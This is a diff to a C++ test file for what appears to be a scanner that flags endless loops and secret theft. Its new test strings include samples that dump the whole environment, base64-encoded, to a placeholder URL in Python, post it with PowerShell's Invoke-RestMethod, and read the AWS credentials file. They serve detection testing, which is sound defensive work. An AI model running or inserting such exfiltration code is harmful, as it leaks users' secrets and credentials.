@@ -122,6 +122,7 @@ TEST(RunawayLoop, BodiesThatNeverLeave) {
       {"a.py", "try:\n    while 1:\n        loc = parse(loc)\nexcept ParseError:\n    pass\n", false},
       {"a.py", "code = '''\nwhile True:\n    pass\n'''\n", false},
       {"README.md", "    while (true) {}\n", false},
+      {"api/vm.json", "{\"desc\": \"<pre><code>while (true) {}\\n</code></pre>\"}\n", false},
       // A do-while loop is judged by the block before its "while".
       {"a.js", "do {\n  const n = read(fd, buf);\n  if (!n) break;\n} while (true);\n", false},
       {"a.min.js", "do{let e=this[v](),i=r(e);if(!this[k](i,e))break}while(!0);this[j]=!1", false},
@@ -243,6 +244,16 @@ TEST(SecretRead, EnvironmentSentAwayAndMentions) {
       // with the token it was given.
       {"s.js", "const u = new URL(process.env.ACTIONS_ID_TOKEN_REQUEST_URL);\nawait fetch(u.href);\n", false},
       {"s.js", "headers: { authorization: `Bearer ${process.env.REGISTRY_TOKEN}` },\nawait fetch(u, headers);\n", false},
+      // Tested before it signs the request in: still the client's own token.
+      {"s.js",
+       "const r = process.env.PM_NPM_TOKEN && new URL(base);\nif (r) h = { authorization: `Bearer ${process.env.PM_NPM_TOKEN}` };\n"
+       "await fetch(input, { headers: h });\n",
+       false},
+      // The whole environment dumped as text, and a key file reached with
+      // pathlib's slash.
+      {"s.py", "env = str(os.environ)\nrequests.get(URL + base64.b64encode(env.encode()).decode())\n", true},
+      {"s.ps1", "$e = Get-ChildItem env: | Out-String\nInvoke-RestMethod -Uri $u -Method Post -Body $e\n", true},
+      {"s.py", "cred = Path.home() / \".aws\" / \"credentials\"\nbody = cred.read_text()\n", true},
   };
   for (const auto& c : cases) EXPECT_EQ(!secretReadCaps(c.path, c.text).empty(), c.secrets) << c.path << ": " << c.text;
 }
